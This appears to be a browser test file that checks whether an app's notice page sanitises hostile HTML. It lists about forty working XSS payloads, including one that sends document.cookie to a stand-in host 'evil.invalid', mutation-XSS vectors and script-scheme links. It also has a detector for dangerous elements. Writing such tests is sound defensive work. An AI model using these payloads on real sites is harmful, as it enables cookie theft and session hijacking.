// Hostile notice HTML in a real browser: each piece of markup is shown on the detail page the way
// a notice from the service would be, and must neither run nor call out, while pictures, links
// and ordinary formatting stay.
import { describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { useApp } from './app'
import { watchPage } from './page-watch'

const app = useApp()

/**
 * The `.invalid` ending is reserved and never resolves, so nothing real is contacted. The browser
 * still reports the attempt as a request, and that is what gets recorded.
 */
const EVIL = 'http://evil.invalid'

// Each case would open a dialog, or reach the foreign address, if any of it ran.
const HOSTILE: Array<[string, string]> = [
  ['a script element', '<script>alert("script")</script>'],
  ['a script with an address', `<script src="${EVIL}/x.js"></script>`],
  ['an error handler on a picture', '<img src="x" onerror="alert(\'onerror\')">'],
  ['a handler that calls out', `<img src="x" onerror="fetch('${EVIL}/'+document.cookie)">`],
  ['handlers on ordinary text', '<p onclick="alert(1)" onmouseover="alert(2)" onpointerenter="alert(3)">text</p>'],
  ['a handler that fires on its own', '<details open ontoggle="alert(\'toggle\')"><summary>s</summary>x</details>'],
  ['a focus handler with autofocus', '<input autofocus onfocus="alert(\'focus\')">'],
  ['a script address', '<a href="javascript:alert(\'href\')">x</a>'],
  ['a script address with a tab and mixed case', '<a href="  JaVa&#x09;ScRiPt:alert(\'href\')">x</a>'],
  ['a script address behind an entity', '<a href="&#106;avascript:alert(1)">x</a>'],
  ['a vbscript address', '<a href="vbscript:msgbox(1)">x</a>'],
  ['a data address for a page', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  ['a data address for a frame', '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>'],
  ['an image map with a script address', '<map name="m"><area shape="rect" coords="0,0,9,9" href="javascript:alert(1)"></map><img src="x" usemap="#m">'],
  ['a frame', `<iframe src="${EVIL}/frame"></iframe>`],
  ['a frame with its own document', '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe>'],
  ['an object and an embed', `<object data="${EVIL}/o"></object><embed src="${EVIL}/e">`],
  ['a form that posts away', `<form action="${EVIL}/form" method="post"><input name="q" value="1"><button>go</button></form>`],
  ['a button that overrides its form', '<form><button formaction="javascript:alert(1)">go</button></form>'],
  ['SVG with a script', '<svg><script>alert("svg")</script></svg>'],
  ['SVG with a load handler', '<svg onload="alert(\'svg\')"><rect width="9" height="9"/></svg>'],
  ['SVG animation of a link', '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text y="20">x</text></a></svg>'],
  ['SVG that loads a picture away', `<svg><image href="${EVIL}/svg.png"/></svg>`],
  ['SVG with a foreign object', '<svg><foreignObject><img src="x" onerror="alert(1)"></foreignObject></svg>'],
  ['a MathML link', '<math href="javascript:alert(1)"><mi>x</mi></math>'],
  ['MathML that re-forms a style into markup', '<math><mtext><table><mglyph><style><img src="x" onerror="alert(\'mathml\')">'],
  ['a form in MathML that re-forms after parsing', '<form><math><mtext></form><form><mglyph><style></math><img src onerror="alert(\'mxss\')">'],
  ['an attribute that closes a noscript', '<noscript><p title="</noscript><img src=x onerror=alert(\'noscript\')>"></p></noscript>'],
  ['a template', '<template><img src="x" onerror="alert(1)"></template>'],
  ['raw-text elements', '<xmp><img src="x" onerror="alert(1)"></xmp><textarea><img src="x" onerror="alert(2)"></textarea>'],
  ['a comment that ends early', '<!-- --!><img src="x" onerror="alert(\'comment\')"> -->'],
  ['a table that moves a picture out', '<table><td><img src="x" onerror="alert(1)"></td></table><table><caption><svg><script>alert(2)</script>'],
  ['a style sheet that calls out', `<style>@import url("${EVIL}/a.css"); p { background: url(${EVIL}/b.png) }</style><p>x</p>`],
  ['an inline style that calls out', `<div style="background:url(${EVIL}/c.png)">x</div>`],
  ['an old CSS expression', '<div style="width: expression(alert(\'css\'))">x</div>'],
  ['a linked style sheet', `<link rel="stylesheet" href="${EVIL}/d.css">`],
  ['a refresh to a script address', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
  ['a base address that moves every link', `<base href="${EVIL}/"><a href="x">x</a><img src="y.png">`],
  ['a picture set that calls out through a handler', '<picture><source srcset="x" onerror="alert(1)"><img src="x" onerror="alert(2)"></picture>'],
  ['media with handlers', '<video src="x" onerror="alert(1)"><source onerror="alert(2)"></video><audio src="x" onerror="alert(3)"></audio>'],
  ['names that clobber the page', '<img name="cookie" src="x"><form name="body"></form><a id="location" href="#">x</a>'],
]

/**
 * Elements that may not remain in the shown content even when nothing about them has run. `svg`
 * and `math` are listed whole, so their inner elements need no entries of their own.
 */
const DANGEROUS = 'script, iframe, frame, frameset, object, embed, form, input, button, textarea, select, style, link, meta, base, svg, math, noscript, template, xmp'

/**
 * Lists text instead of counts where possible, so that a failure names the element or address that
 * got through.
 */
interface Inspection {
  elements: string[]
  handlers: string[]
  addresses: string[]
  /**
   * A count is enough here: any `style` attribute at all is a failure, whatever it sets.
   */
  styled: number
}

/** What of the shown content could run or change the page: dangerous elements, handlers, script addresses, styles. */
function inspect(page: Page): Promise<Inspection> {
  // The callback runs in the browser and cannot see constants of the test, so the selector is
  // handed over as an argument.
  return page.locator('[data-test=detail-content]').evaluate((root, dangerous) => {
    // `querySelectorAll` leaves out the element it is called on, so the root is added for the
    // attribute checks.
    const all = [root, ...root.querySelectorAll('*')]
    // Addresses are compared after removing whitespace and control characters and lowering the
    // case, since browsers ignore tabs and line breaks inside a scheme. `  JaVa`, a tab and
    // `ScRiPt:alert('href')` become `javascript:alert('href')` and match. Among data addresses
    // only `data:text` counts, so embedded pictures are allowed.
    return {
      elements: [...root.querySelectorAll(dangerous)].map((element) => element.tagName),
      handlers: all.flatMap((element) => [...element.attributes].filter((a) => a.name.startsWith('on')).map((a) => `${element.tagName} ${a.name}`)),
      addresses: all.flatMap((element) =>
        [...element.attributes]
          .filter((a) => /^(href|src|srcset|action|formaction|data|xlink:href|poster|background)$/.test(a.name))
          .map((a) => a.value.replace(/[\s\u0000-\u001f]/g, '').toLowerCase())
          .filter((value) => /^(javascript|vbscript|data:text)/.test(value)),
      ),
      styled: root.querySelectorAll('[style]').length,
    }
  }, DANGEROUS)
}

/** Opens the detail page of a stored notice in a page of its own; returns what it did. */
async function show(content: string) {
  const page = await app.context.newPage()
  const { dialogs, foreign } = watchPage(page, app.url)
  const errors: string[] = []
  page.on('pageerror', (error) => errors.push(error.message))
  await page.addInitScript((record) => {
    localStorage.setItem('velmo:discovery_7', JSON.stringify({ v: JSON.stringify(record) }))
  }, { ID: 7, title: '测试', label: '系统', CreatedAt: '2025-06-01 12:00:00', content, image: '' })
  await page.goto(`${app.url}/#/components/notice/detail?id=7`)
  await page.locator('[data-test=detail-title]', { hasText: '测试' }).waitFor()
  // time for a handler, a refresh or an animation to fire if it survived
  await page.waitForTimeout(300)
  return { page, dialogs, foreign, errors }
}

describe('notice HTML', () => {
  it('runs nothing, calls nowhere and keeps nothing that could, for every piece of hostile markup', async () => {
    await app.withToken(await app.login())
    // Gives an empty list for a case without problems and otherwise a single line with its name,
    // so the results of all cases can be joined and compared with an empty list.
    const check = async ([name, content]: [string, string]) => {
      const { page, dialogs, foreign, errors } = await show(content)
      const found = await inspect(page)
      // Read before the page closes. A refresh, form or link that moved the page elsewhere shows
      // up as a different route.
      const route = await page.evaluate(() => location.hash)
      // Closing here keeps the number of open pages at six or fewer.
      await page.close()
      // Every kind of finding becomes a short text. A frame that survived would give `a frame:
      // element IFRAME`, with any further findings behind it, separated by semicolons.
      const problems = [
        ...dialogs.map((message) => `dialog ${message}`),
        ...foreign.map((url) => `request ${url}`),
        ...errors.map((message) => `error ${message}`),
        ...found.elements.map((tag) => `element ${tag}`),
        ...found.handlers.map((handler) => `handler ${handler}`),
        ...found.addresses.map((address) => `address ${address}`),
        ...(found.styled > 0 ? [`${found.styled} styled`] : []),
        ...(route.startsWith('#/components/notice/detail') ? [] : [`left for ${route}`]),
      ]
      return problems.length > 0 ? [`${name}: ${problems.join('; ')}`] : []
    }
    // a few pages at a time, each case in a page of its own
    const failures: string[] = []
    // The 41 cases run in seven batches, six with six cases and a last one with five; `slice`
    // simply stops at the end of the array.
    for (let start = 0; start < HOSTILE.length; start += 6) {
      // `Promise.all` keeps the order of the cases. If one page fails to open, the whole test
      // fails rather than skipping that case.
      failures.push(...(await Promise.all(HOSTILE.slice(start, start + 6).map(check))).flat())
    }
    // Compared only once all batches are through, so one run reports every case that failed.
    expect(failures).toEqual([])
  }, 180_000)

  it('keeps pictures, links and ordinary formatting, and opens links apart from the app', async () => {
    await app.withToken(await app.login())
    // Formatting, pictures and links share one notice, with each tag counted below occurring once,
    // so that a filter that removes too much is noticed.
    const { page, dialogs } = await show(
      '<h3>标题</h3><p><strong>粗</strong><em>斜</em><u>线</u><br>换行</p><ol><li>一</li></ol><ul><li>二</li></ul>' +
        '<blockquote>引用</blockquote><table><tbody><tr><td>格</td></tr></tbody></table>' +
        '<p><img src="/api/uploads/file/room-1.svg" alt="配图" width="320"><img src="/api/uploads/file/room-2.svg"></p>' +
        '<p><a href="https://help.velmo.invalid/a">外链</a> <a href="#part">本文内</a> <a href="#/components/my/login">应用内</a></p>' +
        '<p><a href="https://help.velmo.invalid/b" target="_self" rel="opener">改写目标</a></p>',
    )
    const content = page.locator('[data-test=detail-content]')
    for (const tag of ['h3', 'strong', 'em', 'u', 'br', 'ol li', 'ul li', 'blockquote', 'table td']) {
      // The tag is passed as the message, because the numbers alone would not tell which element
      // was lost.
      expect(await content.locator(tag).count(), tag).toBe(1)
    }
    const pictures = content.locator('img')
    // Gives false while a picture loads, 0 when it is broken and the natural width once it is
    // there. 640 is the width of the file itself, so the `width="320"` on the first picture does
    // not change it.
    await expect
      .poll(() => pictures.evaluateAll((images) => (images as HTMLImageElement[]).map((image) => image.complete && image.naturalWidth)))
      .toEqual([640, 640])
    // The notice says `/api/uploads/file/...`, but the page must show the full service address
    // without `/api`.
    const described = await pictures.evaluateAll((images) => images.map((image) => [image.getAttribute('src'), image.getAttribute('alt')]))
    // a picture without a description is marked as decoration
    expect(described).toEqual([
      [`${app.url}/uploads/file/room-1.svg`, '配图'],
      [`${app.url}/uploads/file/room-2.svg`, ''],
    ])

    const links = await content.locator('a').evaluateAll((anchors) =>
      anchors.map((anchor) => [anchor.textContent, anchor.getAttribute('target'), anchor.getAttribute('rel')]),
    )
    // Only `#part`, a jump within the text, stays as written. `#/components/my/login` also starts
    // with a hash but is a route of the app, so it opens apart like an outside link. The last link
    // shows that a `target` and `rel` set by the notice are overwritten.
    expect(links).toEqual([
      ['外链', '_blank', 'noopener noreferrer'],
      ['本文内', null, null],
      ['应用内', '_blank', 'noopener noreferrer'],
      ['改写目标', '_blank', 'noopener noreferrer'],
    ])
    expect(dialogs).toEqual([])
  })
})

describe('names in notice HTML', () => {
  it('never become properties of the page, and an image map still answers a tap on its areas', async () => {
    await app.withToken(await app.login())
    const { page } = await show(
      '<img name="velmoNative" src="/api/uploads/file/room-1.svg" alt="">' +
        '<map name="rooms"><area shape="rect" coords="0,0,160,160" href="https://help.velmo.invalid/left" alt="左">' +
        '<area shape="rect" coords="160,0,320,160" href="https://help.velmo.invalid/right" alt="右"></map>' +
        '<p><img src="/api/uploads/file/room-2.svg" usemap="#rooms" width="320" height="160" alt="机房"></p>',
    )
    // a named picture posing as the native wrapper would make the app call into it
    expect(await page.evaluate(() => typeof (window as unknown as Record<string, unknown>).velmoNative)).toBe('undefined')
    expect(await page.evaluate(() => typeof (document as unknown as Record<string, unknown>).velmoNative)).toBe('undefined')

    const map = page.locator('[data-test=detail-content] img[usemap]')
    await map.scrollIntoViewIfNeeded()
    const box = (await map.boundingBox())!
    const areaAt = (x: number) =>
      page.evaluate(([px, py]) => (document.elementFromPoint(px!, py!) as HTMLElement | null)?.getAttribute('alt'), [box.x + x * box.width, box.y + box.height / 2])
    expect([await areaAt(0.25), await areaAt(0.75)]).toEqual(['左', '右'])
    // the help pages answered here, so the tap's window has somewhere to land
    await page.context().route('https://help.velmo.invalid/**', (route) => route.fulfill({ contentType: 'text/html', body: 'help' }))
    const popup = page.context().waitForEvent('page')
    await page.touchscreen.tap(box.x + box.width * 0.75, box.y + box.height / 2)
    const opened = await popup
    await opened.waitForLoadState()
    expect(opened.url()).toBe('https://help.velmo.invalid/right')
    await page.close()
  })
})

describe('notice HTML beyond what a page can take', () => {
  const nested = (n: number) => `${'<div>'.repeat(n)}<p>深处的文字</p>${'</div>'.repeat(n)}`

  // One document past the limits; which ones are past them is the HTML limits' own table.
  it('60,000 nested elements: shown at once as plain text, never handed to the document as markup', async () => {
    await app.withToken(await app.login())
    const { page, errors } = await show(nested(60_000))
    const shown = page.locator('[data-test=detail-content]')
    expect(await shown.locator('[data-test=plain-text-note]').textContent()).toBe('内容过于复杂，已按纯文本显示')
    // a note and the text, nothing of the markup
    expect(await shown.evaluate((root) => root.querySelectorAll('*').length)).toBe(2)
    expect(await shown.locator('.rich-text__plain').textContent()).toBe('深处的文字')
    expect(errors).toEqual([])
    await page.close()
  }, 60_000)

  it('keeps a long but ordinary article formatted', async () => {
    await app.withToken(await app.login())
    const article = `${'<div>'.repeat(20)}${'<p>段落<b>加粗</b><a href="#x">链接</a></p>'.repeat(1_000)}${'</div>'.repeat(20)}`
    const { page } = await show(article)
    const shown = page.locator('[data-test=detail-content]')
    expect(await shown.locator('p').count()).toBe(1_000)
    expect(await shown.locator('b').count()).toBe(1_000)
    expect(await page.locator('[data-test=plain-text-note]').count()).toBe(0)
    await page.close()
  })
})
